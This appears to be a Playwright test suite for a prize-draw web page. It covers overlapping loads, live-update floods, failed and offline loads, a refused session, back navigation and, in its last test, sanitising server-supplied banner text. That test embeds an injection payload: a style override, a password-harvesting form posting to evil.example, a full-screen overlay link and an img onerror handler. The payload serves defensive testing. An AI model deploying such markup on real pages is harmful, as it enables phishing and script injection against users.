/*
 * Checks that the draw page ends on the right box and the right message when replies fail, come
 * late or overlap. The tests work on the server side of the page: simh.fault changes the answer of
 * one path, performDraw takes stock out of a box, and caseUpdates announces a change over the live
 * channel. The page then has to fetch the box itself, and boxRequests counts those loads inside
 * the browser. In the flood tests the order is fixed: open the page, wait for liveClientsReady,
 * start the counter, then publish. An earlier update might find no listener, and an earlier
 * request would go uncounted.
 */
import { test, expect, liveClientsReady, toast, XIAOMAN as LOGGED_IN, type Page } from './kit.ts'
import { performDraw } from '../sim/src/routes/drovan.ts'

// The draw page tried as a new user and as a hostile server would: links to
// a box, floods of live updates, failed loads, a refused session, back with a
// pop-up open and markup in the banner text.

const drawer = { uid: 'u7', nickname: '另一位赏友', appNumber: '@700007', photo: '' }

const counter = (page: Page) => page.getByTestId('box-counter')
/**
 * Used with a count, so that a second alert stacked on the first would show up.
 */
const soldOutAlerts = (page: Page) => page.getByText('该箱已售罄', { exact: true })
const BOX_PATH = '/private/drovan/firstprizecaseinfo'
const RECORDS_PATH = '/private/drovan/fristprize/drovanorders/v2'

/** Publishes `n` box updates for a box, as other users' draws would. */
async function caseUpdates(url: string, caseKey: string, n: number) {
  // The event names the box but carries no stock, so the page can learn the new count only by
  // asking for the box.
  const one = () =>
    fetch(`${url}/api/__sim/live/publish`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ eventType: 'CASE_UPDATE', data: { caseKey } }),
    })
  // Sent in groups of up to 50, each finished before the next begins: 120 updates go out as 50, 50
  // and 20. This keeps a large flood from opening a thousand connections together.
  for (let i = 0; i < n; i += 50) await Promise.all(Array.from({ length: Math.min(50, n - i) }, one))
}

/**
 * The box requests the page makes from now on, counted in the page: from the
 * request's open to its end (its own end listener runs before the client's,
 * so a request the client starts on an answer is counted after it).
 * Playwright's own request events may come in another order than the page's.
 */
async function boxRequests(page: Page) {
  // The counter lives in the current document and starts at zero. A reload or a new address would
  // drop it, so install it after the page has opened.
  await page.evaluate(() => {
    const seen = { started: 0, inFlight: 0, most: 0 }
    ;(window as unknown as { __boxRequests: typeof seen }).__boxRequests = seen
    const open = XMLHttpRequest.prototype.open as (this: XMLHttpRequest, ...args: unknown[]) => void
    XMLHttpRequest.prototype.open = function (this: XMLHttpRequest, ...args: unknown[]) {
      // The second argument of open is the address. Leaving out the /private prefix makes the test
      // fit box loads with and without it.
      if (String(args[1]).includes('drovan/firstprizecaseinfo')) {
        seen.started++
        seen.inFlight++
        // Keeps the highest overlap seen. If a second load opens before the first has ended, this
        // becomes 2 and stays there.
        seen.most = Math.max(seen.most, seen.inFlight)
        // loadend follows success, error, timeout and abort alike, so a failed load can't leave
        // the count too high.
        this.addEventListener('loadend', () => seen.inFlight--)
      }
      return open.apply(this, args)
    } as typeof XMLHttpRequest.prototype.open
  })
  // Takes a fresh copy from the page on each call, which is why the functions returned below can
  // be handed to expect.poll.
  const now = () => page.evaluate(() => (window as unknown as { __boxRequests: { started: number; inFlight: number; most: number } }).__boxRequests)
  return {
    started: async () => (await now()).started,
    inFlight: async () => (await now()).inFlight,
    most: async () => (await now()).most,
  }
}

test.describe('draw page: links and overlapping loads', () => {
  test('a link to a box shows that box every time; a sold-out box shows its alert over that box', async ({ page, openApp, simh }) => {
    await openApp({ ...LOGGED_IN, route: 'drovan_page?seriesKey=S1&caseKey=C2' })
    // Which of the overlapping loads finishes first can differ from run to run, so one good round
    // would prove little.
    for (let i = 0; i < 10; i++) {
      const userData = page.waitForResponse((r) => r.url().includes('/private/query/userinfo'))
      if (i > 0) {
        // The address differs only after the #, if at all, so going there directly would not load
        // the document again. The blank page in between forces a full start.
        await page.goto('about:blank')
        await page.goto(`${simh.url}/#/drovan_page?seriesKey=S1&caseKey=C2`)
      }
      // the user data's reload comes while the box is still on its way
      await userData
      await expect(counter(page)).toHaveText('第2/4箱 本箱还剩102/130')
      // A late reply could still replace the box after the first check, so the counter is read
      // again a little later.
      await page.waitForTimeout(200)
      await expect(counter(page)).toHaveText('第2/4箱 本箱还剩102/130')
    }
    await page.goto('about:blank')
    await page.goto(`${simh.url}/#/drovan_page?seriesKey=S1&caseKey=C3`)
    await expect(soldOutAlerts(page)).toHaveCount(1)
    await expect(counter(page)).toHaveText('第3/4箱 本箱还剩0/130')
  })
})

test.describe('draw page: a flood of live updates', () => {
  test('300 updates for a sold-out box shown: one alert', async ({ page, openApp, simh }) => {
    await openApp({ ...LOGGED_IN, route: 'drovan_page?seriesKey=S1&caseKey=C3' })
    await expect(soldOutAlerts(page)).toHaveCount(1)
    // Updates published before the page listens would be lost, and the test would then pass
    // without a flood.
    await liveClientsReady(simh, page)
    const requests = await boxRequests(page)
    await caseUpdates(simh.url, 'C3', 300)
    // First at least one load must have started, then none may be running. The second condition
    // alone would already be true before the first update arrived.
    await expect.poll(requests.started, { timeout: 10_000 }).toBeGreaterThan(0)
    await expect.poll(requests.inFlight, { timeout: 10_000 }).toBe(0)
    // Gives a further alert time to appear, since the count of one would otherwise be checked too
    // early.
    await page.waitForTimeout(300)
    await expect(soldOutAlerts(page)).toHaveCount(1)
    // the one alert still works
    await page.getByRole('button', { name: '换个箱子' }).click()
    await expect(page.getByText('选择赏箱')).toBeVisible()
  })

  test('1,000 updates for an open box: one box request in flight at a time, and the page ends on the server\'s count', async ({ page, openApp, simh }) => {
    await openApp({ ...LOGGED_IN, route: 'drovan_page?seriesKey=S1' })
    await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
    await liveClientsReady(simh, page)
    const requests = await boxRequests(page)
    // Not awaited here, so that the draw of 10 falls among the updates while the page is already
    // loading.
    const flood = caseUpdates(simh.url, 'C1', 1000)
    performDraw('C1', 10, drawer)
    await flood
    // These 5 draws come after the flood and are announced by a single update. The page must not
    // drop it, even with a load still running: 70 - 10 - 5 = 55.
    performDraw('C1', 5, drawer)
    await caseUpdates(simh.url, 'C1', 1)
    await expect(counter(page)).toHaveText('第1/4箱 本箱还剩55/130', { timeout: 10_000 })
    await expect.poll(requests.inFlight, { timeout: 10_000 }).toBe(0)
    // A peak of 1 means that updates arriving during a load wait for it to end and don't start
    // another beside it.
    expect(await requests.most()).toBe(1)
    // 1,001 updates have to be merged into fewer than 100 loads.
    expect(await requests.started()).toBeLessThan(100)
    // taps still answer at once
    const started = Date.now()
    await page.getByTestId('next-box').click()
    await expect(counter(page)).toHaveText('第2/4箱 本箱还剩102/130')
    expect(Date.now() - started).toBeLessThan(1500)
  })
})

test.describe('draw page: failed loads the user asked for', () => {
  // Three ways to fail: an HTTP error status, a body that can't be parsed, and a reply with an
  // error code. The first and last show the server's message; the second has none, so the app's
  // own text is expected.
  for (const [name, fault, text] of [
    ['a 500', { status: 500, message: '服务器开小差了' }, '服务器开小差了'],
    ['a reply that is not JSON', { text: '<html>bad gateway</html>' }, '数据解析错误！'],
    ['an error code', { code: 60021002, message: '箱子不存在' }, '箱子不存在'],
  ] as const) {
    test(`"下一箱" and "刷新" with ${name}: a toast, and the same box shown`, async ({ page, openApp, simh }) => {
      await openApp({ ...LOGGED_IN, route: 'drovan_page?seriesKey=S1' })
      await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
      // Two failures, one for "下一箱" and one for "刷新". The third load gets a normal answer.
      simh.fault(BOX_PATH, { ...fault, times: 2 })
      await page.getByTestId('next-box').click()
      await expect(toast(page, text).first()).toBeVisible()
      await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
      await page.getByTestId('refresh-box').click()
      await expect(toast(page, text).first()).toBeVisible()
      await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
      await page.getByTestId('next-box').click()
      // From box 1 this must lead to box 2. Had the failed step already moved the page's position
      // on, it would land on box 3.
      await expect(counter(page)).toHaveText('第2/4箱 本箱还剩102/130')
    })
  }

  test('a slow reply to "下一箱" while an update for the box before arrives: the page ends on the next box', async ({ page, openApp, simh }) => {
    await openApp({ ...LOGGED_IN, route: 'drovan_page?seriesKey=S1' })
    await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
    await liveClientsReady(simh, page)
    // Holds back one reply, the one to "下一箱", for 1.2 seconds. Loads caused by the updates are
    // answered at normal speed.
    simh.fault(BOX_PATH, { delayMs: 1200, times: 1 })
    const asked = page.waitForRequest((r) => r.url().includes(BOX_PATH))
    await page.getByTestId('next-box').click()
    // The updates may go out only once the slow request is on its way; before that, the delay
    // could hit a load for box 1 instead.
    await asked
    await caseUpdates(simh.url, 'C1', 3)
    await expect(counter(page)).toHaveText('第2/4箱 本箱还剩102/130')
    // The answer for box 1 might come in after the one for box 2, so the counter must still hold
    // after a further 800 ms.
    await page.waitForTimeout(800)
    await expect(counter(page)).toHaveText('第2/4箱 本箱还剩102/130')
  })

  test('a failed records load shows the error view with "刷新", never "暂无购买记录"; offline too', async ({ page, openApp, simh }) => {
    await openApp({ ...LOGGED_IN, route: 'drovan_page?seriesKey=S1' })
    await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
    simh.fault(RECORDS_PATH, { status: 500, message: '记录服务繁忙', times: 1 })
    await page.getByTestId('switch-records').click()
    const error = page.getByTestId('records-error')
    await expect(error).toContainText('记录服务繁忙')
    // An empty list would claim that nobody has bought from this box, which a failed load can't
    // know.
    await expect(page.getByTestId('no-records')).toHaveCount(0)
    await error.getByRole('button', { name: '刷新' }).click()
    await expect(page.getByTestId('record-row').first()).toBeVisible()

    // offline, "下一箱" fails once (one toast for the records and the box); the box stays and the
    // records area says the load failed rather than showing records that may belong to another box
    await page.context().setOffline(true)
    await page.getByTestId('next-box').click()
    await expect(toast(page, '网络异常，请检查你的网络！').first()).toBeVisible()
    await expect(page.getByRole('status').getByText('网络异常，请检查你的网络！')).toHaveCount(1)
    await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
    await expect(page.getByTestId('records-error')).toBeVisible()
    await page.context().setOffline(false)
    await page.getByTestId('records-error').getByRole('button', { name: '刷新' }).click()
    await expect(page.getByTestId('record-row').first()).toBeVisible()
  })

  test('offline from the start, the records say the load failed', async ({ page, openApp }) => {
    await openApp({ ...LOGGED_IN, route: 'drovan_page?seriesKey=S1' })
    await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
    // The box is already on screen when the network goes, so the load that fails is the first one
    // for the records. There are no older rows to fall back on.
    await page.context().setOffline(true)
    await page.getByTestId('switch-records').click()
    await expect(page.getByTestId('records-error')).toContainText('网络异常')
    await expect(page.getByTestId('no-records')).toHaveCount(0)
    await page.context().setOffline(false)
    await page.getByTestId('records-error').getByRole('button', { name: '刷新' }).click()
    await expect(page.getByTestId('record-row').first()).toBeVisible()
  })
})

test.describe('draw page: a refused session', () => {
  test('after a 401 and back from the login page, the series shows as logged out', async ({ page, openApp, simh }) => {
    // Set before the app opens, so the first request for the series is refused. It happens once:
    // coming back, the series loads normally.
    simh.fault('/private/drovan/firstprizeinfo', { status: 401, times: 1 })
    await openApp({ ...LOGGED_IN, route: 'drovan_page?seriesKey=S1' })
    await expect(page.getByText('手机号登录').first()).toBeVisible()
    await page.goBack()
    await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
    // The notice about a slow network must not stay behind on the draw page after the refused
    // load. The search is limited to that page's navigation entry.
    await expect(page.locator('.nav-entry[data-route="drovan_page"]').getByText('您的网络有些慢', { exact: false })).toHaveCount(0)
    // logged out now: the records ask for a login again
    await page.getByTestId('switch-records').click()
    await expect(page.getByText('手机号登录').first()).toBeVisible()
  })
})

test.describe('draw page: back with a pop-up open', () => {
  test('back closes the rule guide, then the gallery, and only then the page', async ({ page, openApp }) => {
    // This storage has no mark for the guide, so the rule guide opens by itself and gives the
    // first "back" something to close.
    await openApp({ agreed: true, route: 'drovan_page?seriesKey=S1' })
    const guide = page.getByTestId('rule-dialog')
    await expect(guide).toBeVisible()
    await page.goBack()
    // Each step checks both sides: the pop-up is gone and the page behind it is still there. One
    // "back" must not close two things.
    await expect(guide).toHaveCount(0)
    await expect(counter(page)).toBeVisible()

    await page.locator('[data-testid="prize-card"][data-level="A"]').click()
    const gallery = page.getByTestId('gallery-swipe')
    await expect(gallery).toBeVisible()
    await page.goBack()
    await expect(gallery).toHaveCount(0)
    await expect(counter(page)).toBeVisible()

    await page.goBack()
    // With nothing open above it, the third "back" leaves the page itself.
    await expect(counter(page)).toHaveCount(0)
  })
})

test.describe('draw page: markup in server texts', () => {
  test('a banner text with a style element, a form and a full-screen link: plain formatted text, the app unchanged, nothing to tap away', async ({ page, openApp, simh }) => {
    // Each part would show in its own way if it took effect: the page recoloured, a password field
    // in the banner, a link over the whole screen, a changed title. Only the plain words and the b
    // element are expected to come through.
    const hostile =
      '<style>body,div{background:#f00 !important;color:#0f0 !important}</style>' +
      '<form action="https://evil.example/steal"><input type="password" name="pw" placeholder="支付密码"></form>' +
      '<a href="https://evil.example/" style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;display:block">领奖</a>' +
      '<img src="javascript:alert(1)" onerror="document.title=\'owned\'">' +
      '理性消费，<b>适度娱乐</b>'
    // The purchase's result carries the text; 直达购买记录页 keeps the user on the draw page.
    simh.sim.world.purchases.scriptResults([{ drovanResult: 'DROVAN_SUCCESS', preventingAddictionMsg: hostile }])
    await openApp({ ...LOGGED_IN, storage: { ...LOGGED_IN.storage, KEY_DROVAN_GO_RECORY: true }, route: 'drovan_page?seriesKey=S1' })
    await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
    // Taken before the purchase, so the colour afterwards can be compared without naming a fixed
    // value here.
    const before = await page.evaluate(() => getComputedStyle(document.querySelector('.drovan-page')!).backgroundColor)
    await page.getByRole('button', { name: '抽1发' }).click()
    await page.locator('[data-testid="pay-way"][data-way="balance"]').click()
    await page.getByTestId('pay-password').pressSequentially('123456')
    const banner = page.getByTestId('addiction-banner')
    await expect(banner).toHaveClass(/shown/)
    await expect(banner).toContainText('理性消费，适度娱乐')
    // The b element must survive as an element. Showing the whole text with its tags as plain
    // characters would fail here.
    await expect(banner.locator('b')).toHaveText('适度娱乐')
    expect(await banner.locator('style, form, input, a, img[onerror], script').count()).toBe(0)
    // A style element acts on the whole document wherever it stands, so this looks through all of
    // them and not just inside the banner.
    expect(await page.locator('style').evaluateAll((els) => els.some((e) => e.textContent?.includes('#f00')))).toBe(false)
    expect(await page.evaluate(() => getComputedStyle(document.querySelector('.drovan-page')!).backgroundColor)).toBe(before)
    // The title would read "owned" if the picture's error handler had run.
    expect(await page.title()).not.toBe('owned')
    // a tap in the middle of the screen, where the link would have lain, stays in the app
    const url = page.url()
    await page.mouse.click(187, 400)
    // A tap on a link starts loading after the click returns, so the address is compared a moment
    // later.
    await page.waitForTimeout(300)
    expect(page.url()).toBe(url)
  })
})
